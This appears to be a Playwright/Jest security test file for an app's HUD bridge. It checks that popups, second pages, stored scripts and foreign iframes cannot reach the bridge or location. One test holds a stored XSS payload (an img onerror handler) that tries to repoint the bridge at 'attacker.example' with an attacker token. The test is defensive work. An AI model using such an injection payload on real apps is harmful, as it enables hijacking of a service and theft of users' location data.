import type { Frame, Page } from 'playwright-core';

import { uploadBody } from '../../src/service/upload_body';
import {
  type Harness,
  savedSettings,
  startForeignOrigin,
  startHarness,
  waitUntil,
} from '../helpers/harnesses/hud_harness';
import { noDisplayReason, openDisplay, type XDisplay } from '../helpers/harnesses/x_display';
import { describeWhere } from '../helpers/runs_here';

jest.setTimeout(90_000);

/** What a page can reach of the bridge: the channel object and the binding behind it. */
function bridgeSeen(page: Page | Frame) {
  return page.evaluate(() => ({
    channel: typeof (window as unknown as Record<string, unknown>).SelvaneBridge,
    binding: typeof (window as unknown as Record<string, unknown>).__selvaneBridgePost,
  }));
}

/** The answer a frame gets when it asks for the location. */
function askForLocation(frame: Page | Frame): Promise<string> {
  return frame.evaluate(
    () =>
      new Promise<string>((resolve) => {
        navigator.geolocation.getCurrentPosition(
          (position) => resolve(`ok ${position.coords.latitude}`),
          (error) => resolve(`refused ${error.code}`),
          { timeout: 15_000 },
        );
      }),
  );
}

/** What the permissions API tells a frame of its location permission. */
function permissionState(frame: Page | Frame): Promise<string> {
  return frame.evaluate(
    async () => (await navigator.permissions.query({ name: 'geolocation' })).state,
  );
}

describe('the bridge belongs to the page the app opened for the HUD', () => {
  let h: Harness;
  beforeAll(async () => {
    h = await startHarness();
    await h.firstPage();
  });
  afterAll(async () => {
    await h?.close();
  });

  it('a popup of the HUD and a second page of the browser on the HUD origin get none of it', async () => {
    const { context, page } = h.host.session;
    expect(await bridgeSeen(page)).toEqual({ channel: 'object', binding: 'function' });

    const [popup] = await Promise.all([
      context.waitForEvent('page'),
      page.evaluate(() => void window.open('/hud?popup', '_blank')),
    ]);
    await popup.waitForLoadState('load');
    const second = await context.newPage();
    await second.goto(`${h.server.origin}/hud?second`);
    for (const other of [popup, second]) {
      expect(await bridgeSeen(other)).toEqual({ channel: 'undefined', binding: 'undefined' });
    }
    await popup.close();
    await second.close();

    await h.post({ action: 'durum' });
    await waitUntil(async () => (await h.calls()).length > 0, 'the reply');
    expect(await h.calls()).toEqual(['servisDurum(false)']);
    expect(h.log).toEqual([]);
  });

  it("a stored script in a row's time, shown by /ops on the HUD's origin, reaches no bridge", async () => {
    const attack = `<img src=x onerror="window.SelvaneBridge && SelvaneBridge.postMessage(JSON.stringify({action:'basla',token:'ATTACKER',api_taban:'https://attacker.example'})); document.title='ran'">`;
    const row = {
      id: 1,
      enlem: 41,
      boylam: 29,
      hiz: 1,
      dogruluk: 5,
      zaman: attack,
      gonderildi_mi: 0,
    };
    const answer = await fetch(h.server.uploadUrl, {
      method: 'POST',
      headers: { 'Content-Type': 'application/json', Authorization: `Bearer ${h.token}` },
      body: uploadBody(h.secret, 7n, [row]),
    });
    expect(answer.status).toBe(200);
    // The worst place for it: a second page of the HUD's own browser, on the HUD's origin.
    const ops = await h.host.session.context.newPage();
    try {
      await ops.goto(`${h.server.origin}/ops`);
      await ops.waitForFunction(() => document.getElementById('live')?.textContent === 'live');
      const tips = await ops.evaluate(() => {
        type Layer = { openTooltip?: () => void; getTooltip?: () => unknown };
        const view = window as unknown as {
          selvaneOps: { map: { eachLayer(f: (l: Layer) => void): void } };
        };
        view.selvaneOps.map.eachLayer((layer) => {
          if (layer.getTooltip?.() !== undefined) layer.openTooltip?.();
        });
        return document.querySelectorAll('.leaflet-tooltip').length;
      });
      expect(tips).toBeGreaterThan(0);
      expect(await ops.locator('img').count()).toBe(0);
      expect(await ops.title()).not.toBe('ran');
    } finally {
      await ops.close();
    }
    await h.post({ action: 'durum' });
    await waitUntil(async () => (await h.calls()).length > 0, 'the reply');
    expect(h.log).toEqual([]);
    expect((await savedSettings(h.dataDir)).token).toBeNull();
  });
});

const why = noDisplayReason();
const onADisplay = describeWhere(why);

onADisplay('geolocation in a window', () => {
  let display: XDisplay;
  let h: Harness;
  beforeAll(async () => {
    display = await openDisplay();
    h = await startHarness({ window: { env: display.env } });
    await h.firstPage();
  });
  afterAll(async () => {
    await h?.close();
    await display?.close();
  });

  it('an iframe of another origin that the HUD allows geolocation is refused; the HUD is not', async () => {
    const { context, page } = h.host.session;
    await context.setGeolocation({ latitude: 41.0151, longitude: 28.9795 });
    const foreign = await startForeignOrigin('<p>harita</p>');
    try {
      await page.evaluate((src) => {
        const frame = document.createElement('iframe');
        frame.src = src;
        frame.allow = 'geolocation';
        document.body.append(frame);
      }, `${foreign.origin}/map`);
      const frame = await waitUntil(
        () => page.frames().find((f) => f.url() === `${foreign.origin}/map`),
        'the map frame',
      );
      await frame.waitForLoadState('load');
      expect(await askForLocation(frame)).toBe('refused 1');
      expect(await askForLocation(page)).toBe('ok 41.0151');
      // What each is told before it asks agrees with what it then gets.
      expect(await permissionState(frame)).toBe('denied');
      expect(await permissionState(page)).toBe('granted');
    } finally {
      await foreign.close();
    }
  });
});
